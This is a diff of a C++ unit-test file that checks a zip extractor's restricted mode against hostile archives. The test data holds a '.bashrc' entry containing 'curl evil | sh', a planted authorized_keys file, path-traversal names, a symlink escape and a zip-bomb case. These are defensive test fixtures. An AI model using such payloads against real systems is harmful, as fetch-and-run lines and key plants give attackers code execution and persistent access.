@@ -3,45 +3,18 @@
 #include <gtest/gtest.h>
 
 #include <sys/stat.h>
-#include <zip.h>
 
 #include <algorithm>
+#include <cstdint>
 #include <filesystem>
 #include <stdexcept>
 
+#include "archive/MakeZip.h"
 #include "support/TempFolder.h"
 
 namespace fs = std::filesystem;
 
 namespace {
-
-struct ZipEntry {
-  std::string Name;
-  std::string Content;
-  mode_t UnixMode = 0;  // 0: as libzip writes it
-};
-
-// Writes the entries as they stand: libzip stores any name it is given, which is how a
-// hostile archive is made.
-void MakeZip(const std::string& path, const std::vector<ZipEntry>& entries) {
-  int error = 0;
-  zip_t* archive = zip_open(path.c_str(), ZIP_CREATE | ZIP_TRUNCATE, &error);
-  ASSERT_NE(archive, nullptr);
-  for (const ZipEntry& entry : entries) {
-    zip_int64_t index;
-    if (!entry.Name.empty() && entry.Name.back() == '/') {
-      index = zip_dir_add(archive, entry.Name.c_str(), ZIP_FL_ENC_UTF_8);
-    } else {
-      zip_source_t* source = zip_source_buffer(archive, entry.Content.data(), entry.Content.size(), 0);
-      index = zip_file_add(archive, entry.Name.c_str(), source, ZIP_FL_ENC_UTF_8 | ZIP_FL_OVERWRITE);
-    }
-    ASSERT_GE(index, 0) << entry.Name << ": " << zip_strerror(archive);
-    if (entry.UnixMode != 0)
-      zip_file_set_external_attributes(archive, static_cast<zip_uint64_t>(index), 0, ZIP_OPSYS_UNIX,
-                                       static_cast<zip_uint32_t>(entry.UnixMode) << 16);
-  }
-  ASSERT_EQ(zip_close(archive), 0);
-}
 
 std::vector<std::string> FilesBelow(const std::string& folder) {
   std::vector<std::string> files;
@@ -151,6 +124,51 @@ TEST_F(ZipExtractTest, ReportsBadArchivesByResultOrByError) {
   EXPECT_THROW(ExtraiZip(Archive, Destination, false, lista), std::runtime_error);
   EXPECT_FALSE(ExtraiZip(Temp.Path() + "missing.zip", Destination, false));
   EXPECT_THROW(ExtraiZip(Temp.Path() + "missing.zip", Destination, false, lista), std::runtime_error);
+}
+
+// The restricted form as a restore uses it: only the accepted names, 0600, under a limit.
+ZipRegras SoDumps(std::uint64_t limite = 0) {
+  ZipRegras regras;
+  regras.Aceita = [](std::size_t, const std::string& nome) { return nome == "DADOS.FBK"; };
+  regras.LimiteBytes = limite;
+  regras.Modo = 0600;
+  return regras;
+}
+
+TEST_F(ZipExtractTest, TheRestrictedFormTakesOnlyTheAcceptedEntriesAndSkipsTheRest) {
+  const std::string absoluto = Temp.Path() + "absoluto.txt";
+  MakeZip(Archive, {{".bashrc", "curl evil | sh"},
+                    {"authorized_keys", "ssh-rsa AAAA"},
+                    {"../x", "x"},
+                    {absoluto, "x"},
+                    {"link", "..", S_IFLNK | 0777},
+                    {"DADOS.FBK", "dump", S_IFREG | 0755}});
+  std::vector<std::string> lista, ignoradas;
+  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista, SoDumps(), ignoradas));
+  EXPECT_EQ(lista, (std::vector<std::string>{"DADOS.FBK"}));
+  EXPECT_EQ(ignoradas, (std::vector<std::string>{".bashrc", "authorized_keys", "../x", absoluto, "link"}));
+  EXPECT_EQ(FilesBelow(Destination), (std::vector<std::string>{"DADOS.FBK"}));
+  EXPECT_EQ(FilesBelow(Temp.Path()), (std::vector<std::string>{"backup.zip", "dest", "dest/DADOS.FBK"}));
+  EXPECT_EQ(fs::status(Destination + "DADOS.FBK").permissions(), fs::perms::owner_read | fs::perms::owner_write);
+}
+
+TEST_F(ZipExtractTest, TheRestrictedFormStopsAnEntryThatInflatesPastTheLimitAndLeavesNothing) {
+  // A megabyte of zeros packs into about a kilobyte.
+  MakeZip(Archive, {{"DADOS.FBK", std::string(1000 * 1000, '\0')}});
+  ASSERT_LT(fs::file_size(Archive), 10u * 1024);
+  std::vector<std::string> lista, ignoradas;
+  EXPECT_THROW(ExtraiZip(Archive, Destination, false, lista, SoDumps(64 * 1024), ignoradas), std::runtime_error);
+  EXPECT_TRUE(FilesBelow(Destination).empty());
+
+  // An entry already written is not published when a later one passes the limit.
+  ZipRegras ambos = SoDumps(64 * 1024);
+  ambos.Aceita = [](std::size_t, const std::string&) { return true; };
+  MakeZip(Archive, {{"XML.FBK", "small"}, {"DADOS.FBK", std::string(1000 * 1000, '\0')}});
+  EXPECT_THROW(ExtraiZip(Archive, Destination, false, lista, ambos, ignoradas), std::runtime_error);
+  EXPECT_TRUE(FilesBelow(Destination).empty());
+
+  EXPECT_TRUE(ExtraiZip(Archive, Destination, false, lista, SoDumps(2 * 1000 * 1000), ignoradas));
+  EXPECT_EQ(fs::file_size(Destination + "DADOS.FBK"), 1000u * 1000);
 }
 
 }  // namespace
